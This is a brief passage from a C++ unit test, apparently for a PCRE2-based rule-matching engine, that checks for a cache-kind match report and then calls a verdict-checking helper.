    // runs in PCRE2 alone.
    for (const rulematch_report& r : g.reports)
        reported = reported || r.kind == RULEMATCH_REPORT_CACHE;
    EXPECT_TRUE(reported);
    expect_verdicts(&g);
}
} // namespace
